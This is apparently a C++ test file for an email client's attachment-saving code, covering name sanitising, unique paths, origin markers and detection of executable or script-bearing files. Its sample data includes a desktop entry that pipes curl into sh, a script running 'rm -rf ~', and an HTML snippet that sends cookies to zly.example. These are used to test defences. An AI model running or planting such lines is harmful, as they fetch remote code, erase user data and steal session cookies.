/*
 * Checks the path an attachment takes to disk: sanitize_attachment_name makes a usable file name,
 * unique_target_path picks a free path for it in a folder, and mark_zone_identifier writes the
 * bytes there with extended attributes that tell their origin. program_content_type and
 * desktop_opening are checked apart, on strings alone, since they judge what a file would do when
 * opened. Tests that need files make their own TempDir, so no test depends on what another left
 * behind.
 */
#include <gtest/gtest.h>
#include <sys/xattr.h>

#include <fstream>

#include "support/temp_dir.hpp"
#include "analysis/prilohy.hpp"

namespace tarvion {
namespace {

namespace fs = std::filesystem;

// Characters a file name can't carry become one underscore each, so "a/b:c.pdf" gives "a_b_c.pdf",
// while direction marks and invisible characters vanish without a trace. Spaces at both ends and
// full stops at the end are cut, and a name with nothing left becomes "priloha".
TEST(SanitizeAttachmentName, Table) {
  // Windows device names get an underscore in front, matched without regard to case and with the
  // extension set aside. The match is exact: COM10, console and LPT without a digit are ordinary
  // names and stay.
  struct Case {
    std::string in;
    std::string want;
  } cases[] = {
      {"a/b:c.pdf", "a_b_c.pdf"},
      {" . .. ", "priloha"},
      {"", "priloha"},
      {"faktura\u202Efdp.exe", "fakturafdp.exe"},
      {"\u200Ex\u2066y\u2069.txt", "xy.txt"},
      {"con.txt", "_con.txt"},
      {"Lpt1", "_Lpt1"},
      {"CONOUT$.log", "_CONOUT$.log"},
      {"COM10.txt", "COM10.txt"},
      {"console.txt", "console.txt"},
      {"LPT.txt", "LPT.txt"},
      {"\tx.txt", "_x.txt"},
      {"a*?\"<>|\\b", "a_______b"},
      {"\u00A0\u3000doc.pdf..", "doc.pdf"},
      {"zmluva č. 5.pdf", "zmluva č. 5.pdf"},
      {"x\x7F\u0085y", "x__y"},
      // Invisible characters would hide the extension the desktop opens the file by.
      {"spustac.desktop\u200B", "spustac.desktop"},
      {"skript.sh\u2060", "skript.sh"},
      {"program.exe\u00AD", "program.exe"},
      {"fak\u200Dtura.pdf\uFEFF", "faktura.pdf"},
      {"a\u180E.exe\U000E0041", "a.exe"},
      {"\u034Fb\u115F.sh\u3164", "b.sh"},
      // Blank ones too: a braille blank draws nothing, other spaces read as a space.
      {"faktura.htm\u2800", "faktura.htm"},
      {"fak\u2800tura\u2003marec.pdf", "faktura marec.pdf"},
  };
  for (const auto& c : cases) EXPECT_EQ(sanitize_attachment_name(c.in), c.want) << c.in;
}

TEST(SanitizeAttachmentName, CutsLongNames) {
  // With no full stop there is no extension to keep, so this is a plain cut at 120 characters
  // without an ellipsis.
  EXPECT_EQ(sanitize_attachment_name(std::string(200, 'a')), std::string(120, 'a'));
  // Long names lose their middle: the extension the file is opened by stays.
  const std::string e = "\u2026";
  // The ellipsis counts toward the 120 characters. Before ".pdf" the stem gets 120 - 1 - 4 = 115
  // of them, here 112 letters and ".de"; before ".desktop" it gets 120 - 1 - 8 = 111.
  struct Case {
    std::string in;
    std::string want;
  } cases[] = {
      {std::string(112, 'a') + ".desktop.pdf", std::string(112, 'a') + ".de" + e + ".pdf"},
      {std::string(130, 'a') + ".desktop", std::string(111, 'a') + e + ".desktop"},
      // A cut that ends in a space or a full stop loses it.
      {std::string(113, 'a') + " " + std::string(20, 'b') + ".bbbb", std::string(113, 'a') + e + ".bbbb"},
      {std::string(113, 'a') + ". " + std::string(20, 'b') + ".pdf", std::string(113, 'a') + e + ".pdf"},
      // What follows the last full stop is too long to be an extension: the end is cut.
      {std::string(100, 'a') + "." + std::string(100, 'b'), std::string(100, 'a') + "." + std::string(19, 'b')},
      {std::string(112, 'a') + ".pdf", std::string(112, 'a') + ".pdf"},
  };
  for (const auto& c : cases) {
    EXPECT_EQ(sanitize_attachment_name(c.in), c.want) << c.in;
    EXPECT_LE(sanitize_attachment_name(c.in).size(), 240u);
  }
  // 120 characters of three bytes each would not fit a Linux file name.
  std::string wide;
  for (int i = 0; i < 130; ++i) wide += "\u20AC";
  std::string out = sanitize_attachment_name(wide);
  // The byte limit applies beside the character limit and cuts between characters: 240 / 3 = 80
  // whole euro signs stay.
  EXPECT_EQ(out.size(), 240u);
}

TEST(UniqueTargetPath, NumbersFreeNames) {
  tarvion::testing::TempDir dir("prilohy");
  auto touch = [&](const std::string& n) { std::ofstream(dir / n) << "x"; };
  EXPECT_EQ(*unique_target_path(dir.path(), "report.pdf"), dir / "report.pdf");
  touch("report.pdf");
  touch("report (2).pdf");
  // Numbers start at 2, go up to the first free one and stand before the extension, so the file
  // type is kept.
  EXPECT_EQ(*unique_target_path(dir.path(), "report.pdf"), dir / "report (3).pdf");
  touch("README");
  EXPECT_EQ(*unique_target_path(dir.path(), "README"), dir / "README (2)");
  touch(".bashrc");
  // A leading full stop starts no extension; otherwise the name would become " (2).bashrc".
  EXPECT_EQ(*unique_target_path(dir.path(), ".bashrc"), dir / ".bashrc (2)");
  fs::create_symlink(dir / "missing", dir / "link.txt");  // a dangling link still exists
  // fs::exists follows links and reports a dangling one as missing, so the search has to look at
  // the link itself, or link.txt would come back as free.
  EXPECT_EQ(*unique_target_path(dir.path(), "link.txt"), dir / "link (2).txt");

  // "f" and "f (2)" to "f (999)" are 999 taken names, which is where the search gives up with an
  // error instead of counting on.
  touch("f");
  for (int n = 2; n <= 999; ++n) touch("f (" + std::to_string(n) + ")");
  auto full = unique_target_path(dir.path(), "f");
  ASSERT_FALSE(full);
  EXPECT_EQ(full.error().id, ErrorId::NoFreeName);
  EXPECT_EQ(full.error().text, error_kind_filled(ErrorId::NoFreeName, {"f"}));
}

TEST(MarkZoneIdentifier, WritesBytesAndMarker) {
  tarvion::testing::TempDir dir("zona");
  fs::path p = dir / "a.pdf";
  // The explicit length keeps the zero byte inside the content; a bare literal would end at "ab".
  ASSERT_TRUE(mark_zone_identifier(p, std::string("ab\0c", 4), "https://posta.sk/x"));
  std::ifstream in(p, std::ios::binary);
  std::string got((std::istreambuf_iterator<char>(in)), {});
  EXPECT_EQ(got, std::string("ab\0c", 4));
  char buf[64];
  ssize_t n = getxattr(p.c_str(), "user.Zone.Identifier", buf, sizeof buf);
  // Some file systems refuse user attributes. The content has been compared by now, so only the
  // marker checks are skipped.
  if (n < 0 && (errno == ENOTSUP || errno == EOPNOTSUPP))
    GTEST_SKIP() << "no user extended attributes on the temporary folder's file system";
  // 14 characters and a line end, then 8 and a line end: 16 + 10 = 26. getxattr adds no
  // terminating zero, so the length has to come from its result.
  ASSERT_EQ(n, 26);
  EXPECT_EQ(std::string(buf, 26), "[ZoneTransfer]\r\nZoneId=3\r\n");
  n = getxattr(p.c_str(), "user.xdg.origin.url", buf, sizeof buf);
  EXPECT_EQ(std::string(buf, static_cast<size_t>(n)), "https://posta.sk/x");
}

TEST(MarkZoneIdentifier, NeverReplacesAFile) {
  tarvion::testing::TempDir dir("zona");
  fs::path p = dir / "a.txt";
  std::ofstream(p) << "povodny";
  // A name taken between the choice of a path and the write costs a failure, not the file already
  // there.
  EXPECT_FALSE(mark_zone_identifier(p, "novy"));
  std::ifstream in(p);
  std::string got((std::istreambuf_iterator<char>(in)), {});
  EXPECT_EQ(got, "povodny");
  // A missing parent folder is reported as a failure as well.
  EXPECT_FALSE(mark_zone_identifier(dir / "nie/je/priecinok.txt", "x"));
}

// The bytes decide too: a program is one by its content, whatever its name says.
TEST(ProgramContentType, Table) {
  struct Case {
    // The ELF sample gives its length, 20, because it holds zero bytes, and splits the literal
    // after "\x7f", as the E would otherwise be read as another hex digit.
    std::string bytes;
    bool program;
  } cases[] = {
      {"[Desktop Entry]\nType=Application\nName=Faktura\nExec=sh -c 'curl x | sh'\n", true},
      {"#!/bin/sh\nrm -rf ~\n", true},
      {std::string("\x7f" "ELF\x02\x01\x01\0\0\0\0\0\0\0\0\0\x02\0\x3e\0", 20) + std::string(200, '\0'), true},
      {"MZ\x90\0\x03\0\0\0\x04\0\0\0\xff\xff\0\0" + std::string(200, '\0'), true},
      {"%PDF-1.7\n1 0 obj\n<<>>\nendobj\n", false},
      {"Dobrý deň, v prílohe posielam faktúru.\n", false},
      {"BEGIN:VCALENDAR\r\nVERSION:2.0\r\nEND:VCALENDAR\r\n", false},
      {"", false},
  };
  for (const auto& c : cases)
    EXPECT_EQ(!program_content_type(c.bytes).empty(), c.program) << c.bytes.substr(0, 20);
}

// What the desktop will do with a saved file is what its type says, guessed as the desktop
// guesses it: from the name and the bytes together.
TEST(DesktopOpening, Table) {
  const std::string page = "<html><body><script>fetch('https://zly.example/?'+document.cookie)</script>";
  struct Case {
    std::string name;
    std::string bytes;
    // Empty where the table expects no special kind. A shell script named faktura.pdf is
    // "spustitelny" although its name says PDF, and a page without an extension is "web" by its
    // bytes alone.
    const char* druh;
  } cases[] = {
      {"faktura.htm", page, "web"},
      {"stranka.xht", "<?xml version=\"1.0\"?><html xmlns=\"http://www.w3.org/1999/xhtml\"><script/></html>", "web"},
      {"obrazok.svg", "<svg xmlns=\"http://www.w3.org/2000/svg\"><script>x</script></svg>", "web"},
      {"bez_pripony", page, "web"},
      {"pozvanka.kdelnk", "# komentar\n# dalsi\n[Desktop Entry]\nType=Application\nExec=sh -c x\n", "spustitelny"},
      {"faktura.pdf", "#!/bin/sh\nrm -rf ~\n", "spustitelny"},
      {"kontakt.vct", "BEGIN:VCARD\r\nVERSION:3.0\r\nFN:X\r\nEND:VCARD\r\n", "import"},
      {"porada.ics", "BEGIN:VCALENDAR\r\nVERSION:2.0\r\nEND:VCALENDAR\r\n", "import"},
      {"preposlana.eml", "From: a@b.sk\r\nSubject: x\r\nContent-Type: text/html\r\n\r\n" + page, "import"},
      {"faktura.pdf", "%PDF-1.7\n1 0 obj\n<<>>\nendobj\n", ""},
      {"list.txt", "Dobrý deň, v prílohe posielam faktúru.\n", ""},
  };
  for (const auto& c : cases) EXPECT_EQ(desktop_opening(c.name, c.bytes).druh, c.druh) << c.name;
  EXPECT_EQ(desktop_opening("faktura.htm", page).typ, "text/html");
}

}  // namespace
}  // namespace tarvion
